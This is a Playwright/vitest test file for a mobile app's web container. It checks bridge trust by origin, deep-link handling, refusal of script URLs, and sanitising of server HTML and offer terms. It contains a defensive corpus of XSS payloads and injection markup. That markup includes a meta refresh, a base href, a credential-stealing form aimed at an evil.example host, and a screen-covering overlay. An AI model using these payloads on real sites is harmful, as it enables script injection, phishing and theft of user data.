import type { Frame, Page } from "playwright-core";
import { describe, expect, inject, it } from "vitest";
import { commonWebFrame, overlayGone, tapLink } from "./common_web_frame";
import { closeTop, framesDrawn, openHost, pageErrors, pageIdle, withBrowser, awaitInPage } from "./harness";

const browser = withBrowser();
const own = () => new URL(inject("baseURL")).origin;
// The same server under another name is another origin: its pages are not trusted.
const other = () => `http://localhost:${new URL(inject("baseURL")).port}`;

declare global {
  interface Window {
    nyrelBridge: { callHandler(name: string, ...args: unknown[]): Promise<unknown> };
    __xss?: unknown;
  }
}

/** The host started and logged in, with the browser's camera and position allowed to the application. */
async function started(): Promise<Page> {
  const page = await openHost(browser(), "manual=1", {
    beforeLoad: async (p) => {
      await p.context().grantPermissions(["camera", "geolocation"], { origin: own() });
      await p.context().setGeolocation({ latitude: 22.1987, longitude: 113.5439 });
    },
  });
  await awaitInPage(page, () => window.nyrelHost.start({ login: true, language: "zh-TW" }));
  await page.waitForFunction(() => window.nyrelDev.globalState().param !== null);
  return page;
}

const pages = (page: Page) => page.evaluate(() => window.nyrelHost.pages());
const top = async (page: Page) => (await pages(page)).at(-1) ?? null;

/** Waits until the loading overlay is gone (it absorbs taps). */
const settled = overlayGone;

/** Opens the common web page from the host; resolves with its frame element. */
async function openWebFrame(page: Page, args: Record<string, unknown>) {
  const count = (await pages(page)).length;
  await page.evaluate((args) => {
    void window.nyrelHost.openPage("FlutterCommonWeb", args);
  }, args);
  await page.waitForFunction((n) => window.nyrelHost.pages().length > n, count);
  return page.waitForSelector('[data-route="FlutterCommonWeb"]:last-of-type iframe.nyrel-web-view__frame');
}

const openWeb = commonWebFrame;

interface Answer {
  ok: boolean;
  value?: unknown;
  error?: string;
}

const call = (f: Frame, name: string, ...args: unknown[]): Promise<Answer> =>
  awaitInPage(
    f,
    ([name, args]) =>
      window.nyrelBridge.callHandler(name as string, ...(args as unknown[])).then(
        (value) => ({ ok: true, value }),
        (e: Error) => ({ ok: false, error: e.message }),
      ),
    [name, args] as const,
  );

/** A handler whose answer waits for a native page: the page opens, the host's back closes it. */
async function callClosingPage(page: Page, f: Frame, route: string, name: string, ...args: unknown[]) {
  const answer = call(f, name, ...args);
  await page.waitForFunction((r) => window.nyrelHost.pages().at(-1)?.route === r, route);
  // Back once the page is drawn, as a user's would be.
  await page.locator(`#nyrel-app [data-route="${route}"]`).last().waitFor();
  const opened = await top(page);
  await page.evaluate(() => window.nyrelHost.back());
  return { opened, answer: await answer };
}

/** Follows a link as a tap on it would. */
const follow = tapLink;

/** Follows an application link, which the page holds under its loading overlay a moment before it
 *  answers (or refuses) it, and waits until that overlay has come and gone. */
async function followHeld(page: Page, f: Frame, href: string): Promise<void> {
  await page.evaluate(() => {
    const w = window as unknown as { overlaySeen?: boolean };
    w.overlaySeen = false;
    const seen = new MutationObserver(() => {
      if (!document.querySelector(".nyrel-overlay")) return;
      w.overlaySeen = true;
      seen.disconnect();
    });
    seen.observe(document.body, { childList: true, subtree: true });
  });
  await follow(f, href);
  await page.waitForFunction(
    () =>
      (window as unknown as { overlaySeen?: boolean }).overlaySeen === true &&
      document.querySelector(".nyrel-overlay") === null,
  );
  await framesDrawn(page);
}

const payData = JSON.stringify({ orderNo: "ORD202406010001", amount: "198.00" });

describe("the web container's bridge", () => {
  it("answers a trusted page's general handlers", async () => {
    const page = await started();
    const f = await openWeb(page, { url: `${own()}/web/bridge_test.html`, title: "橋接" });
    const info = (await call(f, "getNyrelInfo")).value as Record<string, unknown>;
    expect(info.Authorization).toEqual(expect.any(String));
    expect(info).not.toHaveProperty("key");
    expect(info).not.toHaveProperty("iv");
    const theme = (await call(f, "getNyrelTheme")).value as Record<string, Record<string, unknown>>;
    expect(theme.theme).toMatch(/^(light|dark)$/);
    expect(theme.colors.backgroundColor).toMatch(/^#/);
    expect(theme.icons.arrowIcon).toMatch(/^data:image\/[\w+.-]+;base64,/);
    expect(await call(f, "getMemberInfo")).toEqual({
      ok: true,
      value: {
        activeAcctMemberInfo: null,
        otherMemberInfo: null,
        currentMemberId: null,
        isActiveAcctMember: false,
      },
    });
    const plain: [string, unknown[], unknown][] = [
      ["logInfo", ["a line"], true],
      ["getIsMainGiftList", [], false],
      ["nativeActive", [], true],
      ["getLanguage", [], "zh-TW"],
      ["sendFbAction", [JSON.stringify({ action: "tap" })], null],
      ["sendFbPage", [JSON.stringify({ screen: "bridge" })], null],
      ["startScanQrCode", [], "https://www.nyrel.example/promo/qr-2024"],
      ["nyrelRectRecog", [], "8985301234567890123"],
      ["nyrelDecrypt", ["未加密 plain"], "未加密 plain"],
      ["closeKeyBoard", [], null],
      ["shareText", ["看看"], null],
      ["getLocation", [], { longitude: 113.5439, latitude: 22.1987 }],
    ];
    for (const [name, args, value] of plain)
      expect([name, await call(f, name, ...args)]).toEqual([name, { ok: true, value }]);
    expect((await call(f, "nyrelCamera")).value).toMatch(/^iVBORw0KGgo/);
    const sealed = (await call(f, "nyrelEncrypt", JSON.stringify({ serviceNumber: "66123456" }))).value;
    expect(Object.keys(sealed as object)).toEqual(["uniqueId", "secretKey", "encryptData"]);
    // The scanned number reaches the page's own function.
    expect(await call(f, "ScanAction")).toEqual({ ok: true, value: null });
    await f.waitForFunction(
      () => document.getElementById("answer-setSimNumber")?.textContent === '"4891234567890"',
    );
    const analytics = (await page.evaluate(() => window.nyrelHost.channelCalls())).filter(
      (c) => c.channel === "com.quv/fb_analytics",
    );
    expect(analytics.length).toBeGreaterThanOrEqual(2);

    // Handlers that open pages.
    expect(await callClosingPage(page, f, "FlutterMemberLogin", "toLogin")).toMatchObject({
      opened: { route: "FlutterMemberLogin", args: { needBack: true } },
      answer: { ok: true, value: null },
    });
    expect(
      await callClosingPage(page, f, "FlutterRecordVideo", "nyrelRecord", { maxSeconds: 15 }),
    ).toMatchObject({
      opened: { args: { maxSeconds: 15 } },
      answer: { ok: true, value: { videoData: "", videoExtension: "", videoRecorded: false } },
    });
    expect(await call(f, "bDayShare", { title: "生日快樂" })).toEqual({ ok: true, value: null });
    expect(await top(page)).toMatchObject({ route: "FlutterBDayShareDialog", args: { title: "生日快樂" } });
    await closeTop(page, "FlutterBDayShareDialog");
    await call(f, "navigatorNativePage", "quvnyrel://NyrelNoSuchPlace");
    await page.waitForFunction(() => window.nyrelHost.pages().at(-1)?.route === "scheme");
    await closeTop(page, "scheme");
    const before = (await pages(page)).length;
    // The page closes with its web view: the answer has nowhere to go.
    void call(f, "popRouter").catch(() => {});
    await page.waitForFunction((n) => window.nyrelHost.pages().length === n - 1, before);
    expect(pageErrors(page)).toEqual([]);
  });

  it("answers a trusted page's payment handlers", async () => {
    const page = await started();
    const f = await openWeb(page, { url: `${own()}/web/payment.html` });
    // The fixture's "payment_scenario" hides two cashier channels.
    const codes = (await call(f, "getNyrelPayChannel")).value as string[];
    expect(codes).toHaveLength(23);
    expect(codes).not.toContain("BOCM_2_UEPAY_CASHIER_PAY");
    expect(codes).not.toContain("BOCM_1_APPLEPAY_MPGS_APP");
    const table = (await call(f, "getNyrelPayChannelCallBack")).value as Record<string, string>;
    expect(Object.keys(table)).toHaveLength(10);
    expect(table).not.toHaveProperty("MACAUPASS_APP_WECHATPAY");
    for (const name of [
      "nyrelAliPay",
      "nyrelMPay",
      "nyrelMacauAliPay",
      "nyrelUnionAppPay",
      "nyrelWechatPay",
      "nyrelICBCPay",
      "nyrelBOCPay",
      "nyrelBocSDKPay",
      "nyrelBocSDKPayEMOP",
      "nyrelTFBPay",
      "nyrelAppleMPGSPay",
      "nyrelAppleUPPay",
    ]) {
      expect([name, await call(f, name, payData)]).toEqual([name, { ok: true, value: 1 }]);
    }
    expect((await call(f, "nyrelAppleMPGSPayToken", { price: "198.00" })).value).toMatch(/^mpgs-/);
    expect((await call(f, "nyrelAppleUPPayToken", { price: "198.00" })).value).toContain("paymentToken");
    const methods = (await page.evaluate(() => window.nyrelHost.channelCalls()))
      .filter((c) => c.channel === "com.quv/gift_pay" || c.channel === "com.quv/apple_pay")
      .map((c) => c.method);
    expect(methods).toContain("nyrelMacauAliPay");
    expect(methods).not.toContain("");

    // The cashier answers the page's script with what it closed with: the order result on back.
    expect(
      await callClosingPage(page, f, "FlutterPayment", "nyrelUnifiedPayment", {
        payRequestId: "PR202406010001",
        amount: "1",
      }),
    ).toMatchObject({
      opened: { args: { payRequestId: "PR202406010001", amount: "1" } },
      answer: { ok: true, value: { payRequestId: "PR202406010001", paying: false } },
    });
    // A request the server never issued: the cashier's load fails, its dialog closes it, the page gets "".
    const unknown = call(f, "nyrelUnifiedPayment", { payRequestId: "PR1" });
    await page.waitForFunction(() => window.nyrelHost.pages().at(-1)?.route === "ConfirmDialog");
    const dialog = page.locator('#nyrel-app [data-route="ConfirmDialog"]').last();
    await expect.poll(() => dialog.innerText()).toContain("訂單不存在或已取消。");
    await dialog.locator(".nyrel-dialog__button").click();
    expect(await unknown).toEqual({ ok: true, value: "" });
    expect((await top(page))?.route).toBe("FlutterCommonWeb");
    // A page that gives the id as a number: its digits are the id the cashier asks for.
    const numeric = call(f, "nyrelUnifiedPayment", { payRequestId: 202406010001 });
    await page.waitForFunction(() => window.nyrelHost.pages().at(-1)?.route === "ConfirmDialog");
    const asked = await page.evaluate(() =>
      window.nyrelApi
        .requests()
        .filter((r) => r.url.includes("/by/pay/payCashierInfo"))
        .map((r) => new URL(r.url).searchParams.get("payRequestId")),
    );
    expect(asked.at(-1)).toBe("202406010001");
    await page
      .locator('#nyrel-app [data-route="ConfirmDialog"]')
      .last()
      .locator(".nyrel-dialog__button")
      .click();
    expect(await numeric).toEqual({ ok: true, value: "" });
    const profile = await callClosingPage(
      page,
      f,
      "NyrelGovMo",
      "checkProfile",
      JSON.stringify({
        url: encodeURIComponent("https://id.gov.example/a?token=tk"),
        externalApplicationId: "app",
      }),
    );
    expect(profile.opened).toMatchObject({
      native: true,
      args: { url: encodeURIComponent("https://id.gov.example/a?token=tk") },
    });
    expect(JSON.parse(profile.answer.value as string)).toMatchObject({ code: "-104" });
    // Without a payment request the common error is shown and nothing is paid.
    expect(await call(f, "nyrelUnifiedPayment", {})).toEqual({ ok: true, value: null });
    expect(await top(page)).toMatchObject({ route: "ConfirmDialog" });
    expect(pageErrors(page)).toEqual([]);
  });

  it("answers a page of another origin with null where it would hand out data or devices", async () => {
    const page = await started();
    const f = await openWeb(page, { url: `${other()}/web/bridge_test.html` });
    await expectUntrustedAnswers(page, f);
  });

  it.each([
    ["a trusted page navigated to", (to: string) => `${own()}/web/links.html?go=${encodeURIComponent(to)}`],
    ["a trusted address redirected to", (to: string) => `${own()}/web/redirect?to=${encodeURIComponent(to)}`],
  ])("treats an untrusted page that %s as untrusted", async (_what, start) => {
    const page = await started();
    const memberId = await page.evaluate(
      () => (window.nyrelDev.globalState().param as { memberId?: string }).memberId ?? "",
    );
    const target = `${other()}/web/bridge_test.html`;
    const el = await openWebFrame(page, { url: start(target) });
    await page.waitForFunction((origin) => {
      const f = document.querySelector(
        '[data-route="FlutterCommonWeb"]:last-of-type iframe',
      ) as HTMLIFrameElement | null;
      try {
        return f !== null && f.contentWindow !== null && f.contentWindow.location.origin !== origin;
      } catch {
        return true;
      }
    }, own());
    const f = (await el.contentFrame()) as Frame;
    await f.waitForFunction(() => "nyrelBridge" in window && location.pathname.endsWith("bridge_test.html"));
    await settled(page);
    expect(new URL(f.url()).origin).toBe(other());
    await expectUntrustedAnswers(page, f);
    // Its application links carry the host's member id, never one of its own, and never open the cashier.
    await follow(f, "quvnyrel://NyrelVendingMachines?memberId=7&updateMemberId=0");
    await page.waitForFunction(() => window.nyrelHost.pages().at(-1)?.route === "FlutterVendingMachines");
    expect((await top(page))?.args).toEqual({ memberId, updateMemberId: 1 });
    // A back that comes while the page's code still loads waits for its view: wait for it to close.
    await closeTop(page, "FlutterVendingMachines");
    await settled(page);
    const n = (await pages(page)).length;
    await followHeld(page, f, "quvnyrel://Flutter%50ayment?payRequestId=PR1");
    expect(await pages(page)).toHaveLength(n);
  });
});

/** Every handler that hands out data, devices or the session answers null; nothing reaches the host. */
async function expectUntrustedAnswers(page: Page, f: Frame): Promise<void> {
  // Only what names the application; nothing of the device or the user.
  expect(Object.keys((await call(f, "getNyrelInfo")).value as object).sort()).toEqual(
    ["appName", "appVersion", "flavor", "language", "versionCode"].sort(),
  );
  const guarded: [string, unknown[]][] = [
    ["navigatorNativePage", ["https://www.nyrel.example/"]],
    ["nativeActive", []],
    ["sendFbAction", ["tap"]],
    ["sendFbPage", ["home"]],
    ["bDayShare", [{ name: "x" }]],
    ["getMemberInfo", []],
    ["toLogin", []],
    ["getLocation", []],
    ["startScanQrCode", []],
    ["ScanAction", []],
    ["nyrelRectRecog", []],
    ["nyrelCamera", []],
    ["nyrelRecord", [null]],
    ["nyrelEncrypt", ["{}"]],
    ["nyrelDecrypt", ["TnlyZWw=x"]],
    ["nyrelAliPay", [payData]],
    ["nyrelMacauAliPay", [payData]],
    ["nyrelAppleMPGSPayToken", [{}]],
    ["nyrelAppleUPPay", [payData]],
    ["nyrelUnifiedPayment", [{ payRequestId: "PR1" }]],
    ["checkProfile", ["{}"]],
  ];
  const callsBefore = (await page.evaluate(() => window.nyrelHost.channelCalls())).length;
  const pagesBefore = (await pages(page)).length;
  for (const [name, args] of guarded)
    expect([name, await call(f, name, ...args)]).toEqual([name, { ok: true, value: null }]);
  const asked = (await page.evaluate(() => window.nyrelHost.channelCalls())).slice(callsBefore);
  expect(asked.filter((c) => c.channel !== "nyrel/platform")).toEqual([]);
  expect((await pages(page)).length).toBe(pagesBefore);
  // What hands out nothing answers as for any page.
  expect(await call(f, "getLanguage")).toEqual({ ok: true, value: "zh-TW" });
}

describe("addresses the web view refuses", () => {
  const addresses = [
    "javascript:parent.__xss=1",
    "data:text/html,<script>parent.__xss=2</script>",
    "vbscript:msgbox(3)",
  ];
  it.each(addresses)(
    "%s runs nothing and loads no frame with it, directly and through the route transit",
    async (url) => {
      const page = await started();
      await page.evaluate(() =>
        window.nyrelHost.sendEvent("replaceOtherMemberInfo", { member: { memberId: "100200300" } }),
      );
      const opens: [string, Record<string, unknown>][] = [
        ["FlutterCommonWeb", { url }],
        ["FlutterCommonRouteTransit", { routePath: "FlutterCommonWeb", url, title: "t" }],
      ];
      for (const [route, args] of opens) {
        const n = (await pages(page)).length;
        await page.evaluate(
          ([r, a]) => void window.nyrelHost.openPage(r as string, a as Record<string, unknown>),
          [route, args] as const,
        );
        await page.waitForFunction(
          (n) =>
            window.nyrelHost.pages().length > n &&
            window.nyrelHost.pages().at(-1)?.route === "FlutterCommonWeb",
          n,
        );
        // The page shows its failure view.
        await page.waitForSelector(
          '[data-route="FlutterCommonWeb"]:last-of-type .nyrel-multi-status__centre',
        );
        await pageIdle(page);
        const frames = await page.$$eval("#nyrel-app iframe", (els) =>
          els.map((e) => e.getAttribute("src") ?? ""),
        );
        expect(frames.filter((src) => !/^https?:|^about:blank$/.test(src))).toEqual([]);
        expect(await page.evaluate(() => window.__xss)).toBeUndefined();
        await page.evaluate(() => window.nyrelHost.back());
      }
      expect(pageErrors(page)).toEqual([]);
    },
  );
});

describe("links of web pages", () => {
  it("open a route with the member id and updateMemberId 1 plus the query; unknown hosts the scheme page", async () => {
    const page = await started();
    const memberId = await page.evaluate(
      () => (window.nyrelDev.globalState().param as { memberId?: string }).memberId ?? "",
    );
    const f = await openWeb(page, { url: `${own()}/web/links.html` });
    await follow(f, "quvnyrel://NyrelVendingMachines?tab=2");
    await page.waitForFunction(() => window.nyrelHost.pages().at(-1)?.route === "FlutterVendingMachines");
    expect((await top(page))?.args).toEqual({ memberId, updateMemberId: 1, tab: "2" });
    // A back that comes while the page's code still loads waits for its view: wait for it to close.
    await closeTop(page, "FlutterVendingMachines");
    await settled(page);
    await follow(f, "quvnyrel://NyrelVendingMachines?memberId=7");
    await page.waitForFunction(() => window.nyrelHost.pages().at(-1)?.route === "FlutterVendingMachines");
    expect((await top(page))?.args).toEqual({ memberId: "7", updateMemberId: 1 });
    await closeTop(page, "FlutterVendingMachines");
    await settled(page);
    await f.click("#link-scheme-unknown");
    await page.waitForFunction(() => window.nyrelHost.pages().at(-1)?.route === "scheme");
    expect(await top(page)).toMatchObject({
      native: true,
      args: { Uri: "quvnyrel://NyrelNoSuchPlace?from=links" },
    });
    await closeTop(page, "scheme");
    await settled(page);
    // The dialler gets the number; the page stays.
    const n = (await pages(page)).length;
    await f.click("#link-tel");
    await page.waitForFunction(() =>
      window.nyrelHost
        .channelCalls()
        .some((c) => c.channel === "com.quv/url_launcher" && c.args === "tel:+85328000000"),
    );
    expect((await pages(page)).length).toBe(n);
    // The pop link closes the page.
    await f.click("#link-pop-upper");
    await page.waitForFunction((n) => window.nyrelHost.pages().length === n - 1, n);
    expect(pageErrors(page)).toEqual([]);
  });

  it("of an untrusted page bring no member id and never open the cashier", async () => {
    const page = await started();
    const memberId = await page.evaluate(
      () => (window.nyrelDev.globalState().param as { memberId?: string }).memberId ?? "",
    );
    const f = await openWeb(page, { url: `${other()}/web/links.html` });
    await follow(f, "quvnyrel://NyrelVendingMachines?memberId=7&updateMemberId=0");
    await page.waitForFunction(() => window.nyrelHost.pages().at(-1)?.route === "FlutterVendingMachines");
    expect((await top(page))?.args).toEqual({ memberId, updateMemberId: 1 });
    // A back that comes while the page's code still loads waits for its view: wait for it to close.
    await closeTop(page, "FlutterVendingMachines");
    await settled(page);
    const n = (await pages(page)).length;
    await followHeld(page, f, "quvnyrel://FlutterPayment?payRequestId=PR1");
    expect(await pages(page)).toHaveLength(n);
  });
});

describe("the common web page", () => {
  it("steps back through the web history until backForPop, then the back key closes it", async () => {
    const page = await started();
    let f = await openWeb(page, { url: `${own()}/web/links.html` });
    const n = (await pages(page)).length;
    await f.click("#link-http");
    await f.waitForURL(/outsite\/index\.html/);
    await settled(page);
    await page.evaluate(() => window.nyrelHost.back());
    await f.waitForURL(/links\.html/);
    expect((await pages(page)).length).toBe(n);
    await f.waitForFunction(() => "nyrelBridge" in window);
    await settled(page);
    await f.click("#link-http");
    await f.waitForURL(/outsite\/index\.html/);
    f = (await (await page.waitForSelector("iframe.nyrel-web-view__frame")).contentFrame()) as Frame;
    await f.waitForFunction(() => "nyrelBridge" in window);
    expect(await call(f, "backForPop", true)).toEqual({ ok: true, value: null });
    await page.evaluate(() => window.nyrelHost.back());
    await page.waitForFunction((n) => window.nyrelHost.pages().length === n - 1, n);
  });

  it("reloads its page on the host's reloadWebUrl", async () => {
    const page = await started();
    const f = await openWeb(page, { url: `${own()}/web/bridge_test.html` });
    await f.evaluate(() => {
      (window as { marker?: number }).marker = 1;
    });
    await page.evaluate(() => window.nyrelHost.sendEvent("reloadWebUrl", {}));
    await f.waitForFunction(
      () => (window as { marker?: number }).marker === undefined && "nyrelBridge" in window,
    );
  });

  it("closes itself for an out-site address", async () => {
    const page = await started();
    const n = (await pages(page)).length;
    await page.evaluate(() => {
      void window.nyrelHost.openPage("FlutterCommonWeb", { url: "https://shop.nyrel.example/promo/summer" });
    });
    await page.waitForFunction((n) => window.nyrelHost.pages().length === n + 1, n);
    await page.waitForFunction((n) => window.nyrelHost.pages().length === n, n);
    expect(await page.$("iframe.nyrel-web-view__frame")).toBeNull();
    // The device's browser gets it through the host's launcher.
    await page.waitForFunction(() =>
      window.nyrelHost
        .channelCalls()
        .some(
          (c) => c.channel === "com.quv/url_launcher" && c.args === "https://shop.nyrel.example/promo/summer",
        ),
    );
  });
});

describe("server HTML", () => {
  const corpus = [
    "<script>window.__xss=1</script><p>text</p>",
    '<img src="x" onerror="window.__xss=2">',
    '<p><a id="x1" href="javascript:window.__xss=3">tap</a></p>',
    '<p><a id="x2" href=" JaVaScRiPt:window.__xss=4">tap</a></p>',
    "<svg><script>window.__xss=5</script></svg>",
    '<svg onload="window.__xss=6"><circle r="1"/></svg>',
    '<svg><a href="javascript:window.__xss=7"><text y="10">svg link</text></a></svg>',
    '<svg><animate onbegin="window.__xss=8" attributeName="x" dur="1s"/></svg>',
    '<iframe src="javascript:parent.__xss=9"></iframe>',
    '<iframe srcdoc="<script>parent.__xss=10</script>"></iframe>',
    '<math><mtext><table><mglyph><style><img src=x onerror="window.__xss=11">',
    '<form><button id="x3" formaction="javascript:window.__xss=12">go</button></form>',
    '<div onclick="window.__xss=13" id="x4">click</div>',
    '<object data="javascript:window.__xss=14"></object><embed src="javascript:window.__xss=15">',
    '<details open ontoggle="window.__xss=16"><summary>s</summary></details>',
    '<noscript><p title="</noscript><img src=x onerror=window.__xss=17>"></noscript>',
    '<a id="x5" href="data:text/html,<script>parent.__xss=18</script>">data</a>',
    '<style>@import "javascript:window.__xss=19";</style><p style="background:url(javascript:window.__xss=20)">bg</p>',
  ];
  const html = corpus.join("\n");

  async function tapEverything(page: Page, scope: string): Promise<void> {
    // A tap as the page's own event, which needs no box on screen and so waits for nothing.
    for (const el of await page.$$(`${scope} a, ${scope} button, ${scope} [id^="x"]`)) {
      await el.dispatchEvent("click").catch(() => {});
    }
    await pageIdle(page);
  }

  it.each([
    [
      "the HTML page",
      "FlutterCommonHtml",
      { title: "條款", content: html },
      '[data-route="FlutterCommonHtml"] .html-view__column',
    ],
    [
      "the HTML dialog",
      "ConfirmHtmlDialog",
      { title: "<b>標題</b>", content: html, canPop: true },
      '[data-route="ConfirmHtmlDialog"] .nyrel-dialog__content',
    ],
  ])("runs no script through %s", async (_what, route, args, scope) => {
    const page = await started();
    await page.evaluate(
      ([route, args]) => {
        void window.nyrelHost.openPage(route as string, args as Record<string, unknown>);
      },
      [route, args] as const,
    );
    await page.waitForSelector(`${scope} p`);
    await tapEverything(page, scope);
    expect(await page.evaluate(() => window.__xss)).toBeUndefined();
    const markup = await page.$eval(scope, (el) => el.innerHTML);
    expect(markup).not.toMatch(/<script|<iframe|<object|<embed|\son[a-z]+=|javascript:/i);
    expect(pageErrors(page)).toEqual([]);
  });

  it.each([
    ["the HTML page", "FlutterCommonHtml", '[data-route="FlutterCommonHtml"] .html-view__column'],
    ["the HTML dialog", "ConfirmHtmlDialog", '[data-route="ConfirmHtmlDialog"] .nyrel-dialog__content'],
  ])(
    "keeps an offer's terms in %s from submitting, navigating or covering the application",
    async (_what, route, scope) => {
      const terms = [
        '<meta http-equiv="refresh" content="0;url=https://evil.example/">',
        '<base href="https://evil.example/">',
        "<p>條款 1：合約期 12 個月。</p>",
        '<form action="https://evil.example/steal" method="post"><input name="n" value="1">',
        '<button id="x-submit" type="submit">同意</button><input id="x-input" type="submit" value="go"></form>',
        '<a id="x-rel" href="terms/2.html">條款 2</a>',
        '<map name="m"><area id="x-area" shape="rect" coords="0,0,50,50" href="https://evil.example/area"></map>',
        '<img usemap="#m" width="50" height="50" src="data:image/gif;base64,R0lGODlhAQABAAAAACw=">',
        '<div id="x-cover" style="position:fixed;inset:0;z-index:2147483647;color:red">蓋住</div>',
      ].join("");
      const page = await started();
      const before = page.url();
      await page.evaluate(
        ([route, terms]) =>
          void window.nyrelHost.openPage(route as string, { title: "條款", content: terms, canPop: true }),
        [route, terms] as const,
      );
      await page.waitForSelector(`${scope} p`);
      const markup = await page.$eval(scope, (el) => el.innerHTML);
      expect(markup).not.toMatch(/<form|<input|<button|<meta|<base|<area|position:\s*fixed|z-index/i);
      for (const el of await page.$$(`${scope} [id^="x-"], ${scope} a`))
        await el.dispatchEvent("click").catch(() => {});
      await pageIdle(page);
      expect(page.url()).toBe(before);
      expect(await page.evaluate(() => document.querySelectorAll("base, meta[http-equiv]").length)).toBe(0);
      expect(await page.evaluate(() => window.nyrelHost.pages().at(-1)?.route)).toBe(route);
      // The cover, had it stayed fixed, would sit over the whole screen.
      const cover = await page.$(`${scope} #x-cover`);
      if (cover) {
        const box = await cover.boundingBox();
        expect(box?.height ?? 0).toBeLessThan(200);
      }
      expect(pageErrors(page)).toEqual([]);
    },
  );

  it("shows the cashier's HTML in a sandboxed frame that reaches neither the application nor the bridge", async () => {
    const page = await started();
    await page.evaluate(
      ([html, origin]) => {
        const script =
          `<script src="${origin}/web/nyrel_bridge.js"></script><script>try{parent.__xss=99}catch(e){}` +
          'window.nyrelBridge.callHandler("getNyrelInfo").then(function(v){document.title="got:"+JSON.stringify(v)},' +
          'function(){document.title="refused"})</script>';
        void window.nyrelHost.openPage("FlutterCommonWeb", { html: html + script, forceBack: true });
      },
      [html, own()] as const,
    );
    const el = await page.waitForSelector('[data-route="FlutterCommonWeb"] iframe.nyrel-web-view__frame');
    expect(await el.getAttribute("sandbox")).not.toContain("allow-same-origin");
    const frame = (await el.contentFrame()) as Frame;
    await frame.waitForFunction(() => document.title !== "");
    expect(await frame.evaluate(() => document.title)).toBe("refused");
    expect(await page.evaluate(() => window.__xss)).toBeUndefined();
  });
});

describe("the article page", () => {
  it("lets an application link take its place", async () => {
    const page = await started();
    await page.evaluate(() =>
      window.nyrelApi.override("POST", "/crm_api/crm-cms-server/g/advertise/by/url", {
        body: {
          code: "10000000",
          message: "成功",
          data: [{ linkAddress: "quvnyrel://NyrelVendingMachines?tab=3" }],
        },
      }),
    );
    const n = (await pages(page)).length;
    await page.evaluate(() => {
      void window.nyrelHost.openPage("FlutterCommonArticle", { title: "文章", code: "NyrelSchemeArticle" });
    });
    await page.waitForFunction(() => window.nyrelHost.pages().at(-1)?.route === "FlutterVendingMachines");
    expect((await pages(page)).map((p) => p.route)).not.toContain("FlutterCommonArticle");
    expect((await pages(page)).length).toBe(n + 1);
    expect((await top(page))?.args).toMatchObject({ updateMemberId: 1, tab: "3" });
  });
});
